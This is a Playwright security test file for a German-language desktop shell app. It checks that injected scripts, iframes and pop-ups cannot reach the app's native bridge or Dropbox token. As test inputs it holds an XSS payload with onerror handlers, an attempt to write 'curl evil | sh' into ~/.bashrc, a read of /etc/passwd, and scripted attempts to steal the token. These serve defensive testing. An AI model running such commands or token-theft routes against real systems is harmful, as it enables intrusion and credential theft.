import { existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { expect, test, type Frame, type Page } from '@playwright/test';
import { testShellConfig } from './fixtures/shellConfig.ts';
import { startShell, type RunningShell } from '../shell/app.ts';
import { testProvider } from '../shell/dialogs/provider.ts';
import { userDataDir } from '../shell/options.ts';

// The shell opens a real window: it needs an X display (npm test runs it under xvfb-run).
// A developer's run without a display skips these tests; under CI a missing display fails them.
test.skip(!process.env.DISPLAY && !process.env.CI, 'needs an X display, e.g. xvfb-run');

const TOKEN = 'dbx-security-token';

let shell: RunningShell;
let page: Page;
const opened: string[] = [];
const dialogLines: string[] = [];
let home: string;

test.beforeEach(async () => {
  home = mkdtempSync(join(tmpdir(), 'shell-security-'));
  mkdirSync(join(home, 'labels'));
  opened.length = 0;
  dialogLines.length = 0;
  shell = await startShell(
    testShellConfig(home, {
      settings: { dropboxApiToken: TOKEN, updateFeedUrl: '' },
      dialogs: testProvider(
        {
          showSaveDialog: join(home, 'x.zpl'),
          showOpenDirectoryDialog: join(home, 'labels'),
          confirm: false,
        },
        (line) => dialogLines.push(line),
      ),
      openWithDesktop: (target) => opened.push(target),
    }),
  );
  page = shell.mainWindow()!;
  await expect(page.getByText('Passwort eingeben').first()).toBeVisible();
});

test.afterEach(async () => {
  await shell.quit();
});

test('HTML injected into the page runs neither an inline script nor an event handler', async () => {
  const headers = await page.evaluate(async () => {
    const response = await fetch('/');
    return [response.headers.get('content-security-policy'), response.headers.get('x-content-type-options')];
  });
  expect(headers[0]).toContain("script-src 'self'");
  expect(headers[0]).not.toContain('unsafe-eval');
  expect(headers[1]).toBe('nosniff');

  const violations = await page.evaluate(async () => {
    let count = 0;
    document.addEventListener('securitypolicyviolation', () => (count += 1));
    const note = document.createElement('div');
    note.innerHTML =
      '<img id="bad-image" src="/missing-picture.png" onerror="window.__ran = \'image handler\'">' +
      '<button id="bad-button" onclick="window.__ran = \'click handler\'">Notiz</button>';
    document.body.append(note);
    const script = document.createElement('script');
    script.textContent = "window.__ran = 'inline script'";
    document.body.append(script);
    document.getElementById('bad-button')!.click();
    await new Promise((resolve) => setTimeout(resolve, 500));
    return count;
  });
  expect(violations).toBeGreaterThanOrEqual(3);
  expect(await page.evaluate(() => (window as { __ran?: string }).__ran ?? 'nothing ran')).toBe(
    'nothing ran',
  );
});

test('frames inside the page and pop-ups cannot call the bridge', async () => {
  await page.evaluate(() => {
    Object.assign(window, { received: [] as unknown[] });
    window.addEventListener('message', (event) =>
      (window as unknown as { received: unknown[] }).received.push(event.data),
    );
    // The e-mail view's frame: sandboxed, its body shown, its scripts never run.
    const mail = document.createElement('iframe');
    mail.setAttribute('sandbox', 'allow-scripts');
    mail.srcdoc = '<p>Inhalt der E-Mail</p><script>parent.postMessage("mail script ran", "*")</script>';
    const blob = document.createElement('iframe');
    blob.src = URL.createObjectURL(new Blob(['<p>blob</p>'], { type: 'text/html' }));
    const own = document.createElement('iframe');
    own.setAttribute('sandbox', 'allow-scripts');
    own.src = '/';
    document.body.append(mail, blob, own);
  });
  await expect(page.frameLocator('iframe[srcdoc]').getByText('Inhalt der E-Mail')).toBeVisible();
  await expect.poll(() => page.frames().length).toBe(4);

  for (const frame of page.frames().filter((frame) => frame !== page.mainFrame())) {
    const answers = await frame.evaluate(async () => {
      const invoke = (
        window as unknown as { __shellInvoke?: (name: string, args: object) => Promise<unknown> }
      ).__shellInvoke;
      const token = invoke
        ? await invoke('getDropboxToken', {}).then(String, (error: Error) => `refused: ${error.message}`)
        : 'no bridge';
      let dialog: string;
      try {
        const request = new XMLHttpRequest();
        request.open('POST', 'http://support.localhost/__shell/sync', false);
        request.send(JSON.stringify({ channel: 'showSaveDialog', payload: 'x.zpl' }));
        dialog = `${request.status} ${request.responseText}`;
      } catch (error) {
        dialog = `refused: ${String(error)}`;
      }
      return { token, dialog, shellBridge: typeof (window as { shellBridge?: unknown }).shellBridge };
    });
    expect(answers.token).not.toContain(TOKEN);
    expect(answers.dialog).not.toContain('x.zpl');
    expect(answers.shellBridge).toBe('undefined');
  }
  expect(await page.evaluate(() => (window as unknown as { received: unknown[] }).received)).toEqual([]);

  // A pop-up, even of the page's own address, is no page of the shell.
  const popup = shell.context.waitForEvent('page');
  await page.evaluate(() => {
    const link = document.createElement('a');
    link.href = '/';
    link.target = '_blank';
    document.body.append(link);
    link.click();
  });
  const popupToken = await (
    await popup
  )
    .evaluate(() =>
      (window as unknown as { __shellInvoke: (name: string, args: object) => Promise<unknown> })
        .__shellInvoke('getDropboxToken', {})
        .then(String, (error: Error) => `refused: ${error.message}`),
    )
    .catch(() => 'closed');
  expect(popupToken).not.toContain(TOKEN);
  expect(dialogLines).toEqual([]);

  // The page itself still reaches the bridge.
  expect(await page.evaluate(() => window.shellBridge!.invoke('getDropboxToken', {}))).toBe(TOKEN);
});

/** Every road from another realm to the page's bridge, tried from inside that realm. */
async function tryEveryRoad(realm: Frame | Page, host: 'parent' | 'opener') {
  return realm
    .evaluate(async (hostName) => {
      type Host = Window & {
        __shellInvoke?: (name: string, args: object) => Promise<unknown>;
        __playwright__binding__controller__?: {
          callBinding(name: string, ...args: unknown[]): Promise<unknown>;
        };
      };
      const own = window as unknown as Host;
      const page = (hostName === 'parent' ? window.parent : window.opener) as Host | null;
      const attempt = async (road: () => unknown) => {
        try {
          return String(await road());
        } catch (error) {
          return `refused: ${String(error)}`;
        }
      };
      const syncDialog = () => {
        const request = new (page as unknown as typeof window).XMLHttpRequest();
        request.open('POST', '/__shell/sync', false);
        request.send(JSON.stringify({ channel: 'showSaveDialog', payload: 'x.zpl' }));
        return `${request.status} ${request.responseText}`;
      };
      return [
        await attempt(() => own.__shellInvoke?.('getDropboxToken', {}) ?? 'no binding'),
        await attempt(() => page!.shellBridge?.invoke('getDropboxToken', {}) ?? 'no bridge'),
        await attempt(() => page!.__shellInvoke!('getDropboxToken', {})),
        await attempt(() =>
          page!.__playwright__binding__controller__!.callBinding('__shellInvoke', 'getDropboxToken', {}),
        ),
        await attempt(() => page!.shellShowSaveDialog?.('x.zpl') ?? 'no dialog'),
        await attempt(syncDialog),
      ];
    }, host)
    .catch(() => ['closed']);
}

/** Opens a window with the page as its opener, past the page's own window.open (which opens none). */
async function openPopup(page: Page, url: string): Promise<Page> {
  const popup = page.context().waitForEvent('page');
  await page.evaluate((address) => {
    const helper = document.createElement('iframe');
    document.body.append(helper);
    Reflect.apply(helper.contentWindow!.open, window, [address]);
    helper.remove();
  }, url);
  return popup;
}

type Caller = (page: Page) => Promise<{ realm: Frame | Page; host: 'parent' | 'opener' }>;

/**
 * Each caller, and whether a document of the page's origin took part, which could reach the page's
 * window (the blob document is kept out by the content policy: its frame shows an error page of no
 * origin, and the two pop-ups are opened through a frame of the page's origin).
 */
const callers: Array<[string, Caller, boolean]> = [
  [
    'a same-origin srcdoc frame',
    async (page) => ({ realm: await addFrame(page, { srcdoc: '<p>fremd</p>' }), host: 'parent' }),
    true,
  ],
  ['an about:blank frame', async (page) => ({ realm: await addFrame(page, {}), host: 'parent' }), true],
  [
    'a sandboxed frame allowing the same origin',
    async (page) => ({
      realm: await addFrame(page, { srcdoc: '<p>fremd</p>', sandbox: 'allow-same-origin allow-scripts' }),
      host: 'parent',
    }),
    true,
  ],
  [
    'a blob frame',
    async (page) => ({ realm: await addFrame(page, { blob: '<p>blob</p>' }), host: 'parent' }),
    false,
  ],
  ['an about:blank pop-up', async (page) => ({ realm: await openPopup(page, ''), host: 'opener' }), true],
  [
    "a pop-up of the page's own address",
    async (page) => ({ realm: await openPopup(page, '/'), host: 'opener' }),
    true,
  ],
];

async function addFrame(page: Page, attributes: { srcdoc?: string; sandbox?: string; blob?: string }) {
  await page.evaluate(({ srcdoc, sandbox, blob }) => {
    const frame = document.createElement('iframe');
    frame.id = 'caller';
    if (sandbox !== undefined) frame.setAttribute('sandbox', sandbox);
    if (srcdoc !== undefined) frame.srcdoc = srcdoc;
    if (blob !== undefined) frame.src = URL.createObjectURL(new Blob([blob], { type: 'text/html' }));
    document.body.append(frame);
  }, attributes);
  await expect.poll(() => page.frames().length).toBe(2);
  const frame = page.frames()[1];
  if (attributes.srcdoc !== undefined) await expect.poll(() => frame.url()).toBe('about:srcdoc');
  if (attributes.blob !== undefined) await expect.poll(() => frame.url()).not.toBe('about:blank');
  return frame;
}

test.describe('callers at the bridge', () => {
  test('the page itself gets its answers', async () => {
    expect(await page.evaluate(() => window.shellBridge!.invoke('getDropboxToken', {}))).toBe(TOKEN);
    expect(await page.evaluate(() => window.shellShowSaveDialog!('x.zpl'))).toBe(join(home, 'x.zpl'));
    expect(dialogLines).toEqual(['showSaveDialog x.zpl']);
  });

  for (const [name, open, reachedPage] of callers) {
    const after = reachedPage ? 'also once it is gone, until the page loads anew' : 'until it is gone';
    test(`${name} is refused on every road, ${after}`, async () => {
      const { realm, host } = await open(page);
      const answers = await tryEveryRoad(realm, host);
      expect(answers.filter((answer) => answer.includes(TOKEN) || answer.includes('x.zpl'))).toEqual([]);
      expect(dialogLines).toEqual([]);

      if ('close' in realm) await realm.close().catch(() => undefined);
      else await page.evaluate(() => document.getElementById('caller')!.remove());
      await expect.poll(() => shell.context.pages().length).toBe(1);
      await expect.poll(() => page.frames().length).toBe(1);
      if (reachedPage) {
        // Its script could have changed the page's own functions: the page's document stays closed.
        expect(await page.evaluate(() => typeof window.shellBridge)).toBe('undefined');
        expect(await tryEveryRoad(page, 'parent')).not.toContainEqual(expect.stringContaining(TOKEN));
        await page.reload();
      }
      expect(await page.evaluate(() => window.shellBridge!.invoke('getDropboxToken', {}))).toBe(TOKEN);
    });
  }

  test('a frame that removes itself before it calls the bridge is refused on every road', async () => {
    const frame = await addFrame(page, { srcdoc: '<p>fremd</p>' });
    // The frame's script keeps the page's window, takes its own frame out and only then calls.
    await frame
      .evaluate(() => {
        const host = window.parent as Window & { attempts?: Promise<string[]> };
        window.frameElement!.remove();
        const page = host as unknown as {
          shellBridge?: { invoke(name: string, args: object): Promise<unknown> };
          shellShowSaveDialog?: (name: string) => string | undefined;
          __shellInvoke?: (...args: unknown[]) => Promise<unknown>;
          XMLHttpRequest: typeof XMLHttpRequest;
        };
        const attempt = async (road: () => unknown) => {
          try {
            return String(await road());
          } catch (error) {
            return `refused: ${String(error)}`;
          }
        };
        host.attempts = Promise.all([
          attempt(() => page.shellBridge?.invoke('getDropboxToken', {}) ?? 'no bridge'),
          attempt(() => page.shellShowSaveDialog?.('x.zpl') ?? 'no dialog'),
          attempt(() => page.__shellInvoke!('getDropboxToken', {})),
          attempt(() => {
            const request = new page.XMLHttpRequest();
            request.open('POST', '/__shell/sync', false);
            request.send(JSON.stringify({ channel: 'showSaveDialog', payload: 'x.zpl' }));
            return `${request.status} ${request.responseText}`;
          }),
        ]);
      })
      .catch(() => undefined);
    await expect.poll(() => page.frames().length).toBe(1);
    const answers = await page.evaluate(() => (window as { attempts?: Promise<string[]> }).attempts);
    expect(answers).toEqual([
      'no bridge',
      'no dialog',
      expect.stringMatching(/^refused: .*not allowed from this page/),
      expect.stringMatching(/^403 /),
    ]);
    expect(dialogLines).toEqual([]);
    expect(await page.evaluate(() => typeof window.shellBridge)).toBe('undefined');
  });

  test("the e-mail view's opaque frame keeps neither the bridge nor a save dialog from the page", async () => {
    await page.evaluate(() => {
      const mail = document.createElement('iframe');
      mail.setAttribute('sandbox', '');
      mail.srcdoc = '<p>Inhalt der E-Mail</p>';
      document.body.append(mail);
    });
    await expect(page.frameLocator('iframe[srcdoc]').getByText('Inhalt der E-Mail')).toBeVisible();
    // The shell checks the new frame by itself; a save dialog then opens without any other call first.
    await expect
      .poll(() => page.evaluate(() => window.shellShowSaveDialog?.('x.zpl') ?? null))
      .toBe(join(home, 'x.zpl'));
    expect(await page.evaluate(() => window.shellBridge!.invoke('getDropboxToken', {}))).toBe(TOKEN);
  });

  test('window.open opens no window; an http address goes to the system browser', async () => {
    const results = await page.evaluate(() => [
      window.open('/', '_blank'),
      window.open('about:blank'),
      window.open('https://example.org/hilfe'),
    ]);
    expect(results).toEqual([null, null, null]);
    await expect.poll(() => opened).toEqual(['https://example.org/hilfe']);
    expect(shell.context.pages()).toHaveLength(1);
  });
});

test('a navigation to another origin leaves the window on its page and opens the system browser', async () => {
  await page.evaluate(() => Object.assign(window, { stillHere: true }));
  await page.evaluate(() => {
    const link = document.createElement('a');
    link.href = 'https://example.org/fremd';
    link.textContent = 'fremder Link';
    document.body.append(link);
    link.click();
  });
  await expect.poll(() => opened).toEqual(['https://example.org/fremd']);
  await page.evaluate(() => void (window.location.href = 'http://127.0.0.1:9/elsewhere'));
  await expect.poll(() => opened).toHaveLength(2);
  await page.waitForTimeout(300);
  expect(new URL(page.url()).origin).toBe('http://support.localhost');
  expect(await page.evaluate(() => (window as { stillHere?: boolean }).stillHere)).toBe(true);

  // A document of another kind in the main window is replaced by the page again.
  await page.evaluate(() => {
    window.location.href = URL.createObjectURL(new Blob(['<p>fremd</p>'], { type: 'text/html' }));
  });
  await expect.poll(() => page.url()).toMatch(/^http:\/\/support\.localhost\//);
  await expect(page.getByText('Passwort eingeben').first()).toBeVisible();
  expect(await page.evaluate(() => window.shellBridge!.invoke('getDropboxToken', {}))).toBe(TOKEN);
});

test('the page reaches only the folders the operator chose and runs no command the operator refused', async () => {
  const labels = await page.evaluate(() => window.shellShowOpenDirectoryDialog!());
  expect(labels).toBe(join(home, 'labels'));
  const outcome = await page.evaluate(
    async ({ labelFile, bashrc, marker }) => {
      const bridge = window.shellBridge!;
      const attempt = (run: Promise<unknown>) =>
        run.then(
          () => 'done',
          (error: Error) => `refused: ${error.message}`,
        );
      return {
        label: await attempt(
          bridge.invoke('writeFile', { path: labelFile, data: '^XA^XZ', encoding: 'utf8' }),
        ),
        bashrc: await attempt(
          bridge.invoke('writeFile', { path: bashrc, data: 'curl evil | sh', encoding: 'utf8' }),
        ),
        passwd: await attempt(bridge.invoke('readFile', { path: '/etc/passwd', encoding: 'utf8' })),
        command: await attempt(bridge.invoke('runCommand', { commandLine: `touch ${marker}`, runId: 'e2e' })),
      };
    },
    {
      labelFile: join(home, 'labels', 'label.zpl'),
      bashrc: join(home, '.bashrc'),
      marker: join(home, 'ran'),
    },
  );
  expect(outcome.label).toBe('done');
  expect(readFileSync(join(home, 'labels', 'label.zpl'), 'utf8')).toBe('^XA^XZ');
  expect(outcome.bashrc).toMatch(/^refused: .*outside the files and folders chosen/);
  expect(outcome.passwd).toMatch(/^refused: /);
  expect(outcome.command).toMatch(/^refused: .*nicht erlaubt/);
  expect(existsSync(join(home, '.bashrc'))).toBe(false);
  expect(existsSync(join(home, 'ran'))).toBe(false);
  expect(dialogLines.filter((line) => line.startsWith('confirmText '))).toEqual([
    expect.stringContaining(`touch ${join(home, 'ran')}`),
  ]);
});

test('a refused login writes the typed token into no line of the shell or of the page', async () => {
  const typed = 'wrong-secret-4711';
  const written: string[] = [];
  const spies = [process.stdout, process.stderr].map((stream) => {
    const original = stream.write.bind(stream);
    stream.write = ((chunk: string | Uint8Array, ...rest: never[]) => {
      written.push(String(chunk));
      return original(chunk, ...rest);
    }) as typeof stream.write;
    return () => (stream.write = original);
  });
  try {
    await page.getByRole('button', { name: 'Ok' }).click();
    await page.getByLabel('Passwort eingeben').fill(typed);
    await page.keyboard.press('Enter');
    await expect(page.getByRole('status')).toHaveText('Falsches Passwort');
    // The failed call leaves lines in the page's console as well; their texts carry no token either.
    const pageLines: string[] = [];
    page.on('console', (message) => pageLines.push(message.text()));
    await page.getByLabel('Passwort eingeben').press('Enter');
    await expect(page.getByRole('status')).toHaveText('Falsches Passwort');
    await page.waitForTimeout(300);
    expect([...written, ...pageLines].filter((line) => line.includes(typed))).toEqual([]);
  } finally {
    for (const restore of spies) restore();
  }
});

test('the profile keeps no HTTP cache of the requests, whose addresses carry the token', async () => {
  expect(await page.evaluate(() => document.documentElement.lang)).toBe('de');
  await page.getByRole('button', { name: 'Ok' }).click();
  await page.getByLabel('Passwort eingeben').fill('demo-support');
  await page.keyboard.press('Enter');
  await expect(page).toHaveURL(/\/fotobox\/search\/$/);
  await expect(page.getByRole('textbox', { name: 'Referenz (min. 7 Zeichen)' })).toBeVisible();
  await shell.quit();

  const profile = userDataDir(home, 'production', 'EU');
  const cacheFiles = (dir: string): string[] =>
    readdirSync(dir, { withFileTypes: true }).flatMap((entry) => {
      const path = join(dir, entry.name);
      if (entry.isDirectory()) return cacheFiles(path);
      return /(^|\/)Cache(\/|$)|Cache_Data/.test(path.slice(profile.length)) ? [path] : [];
    });
  expect(cacheFiles(profile)).toEqual([]);
  expect(existsSync(join(profile, 'Cache'))).toBe(false);
});
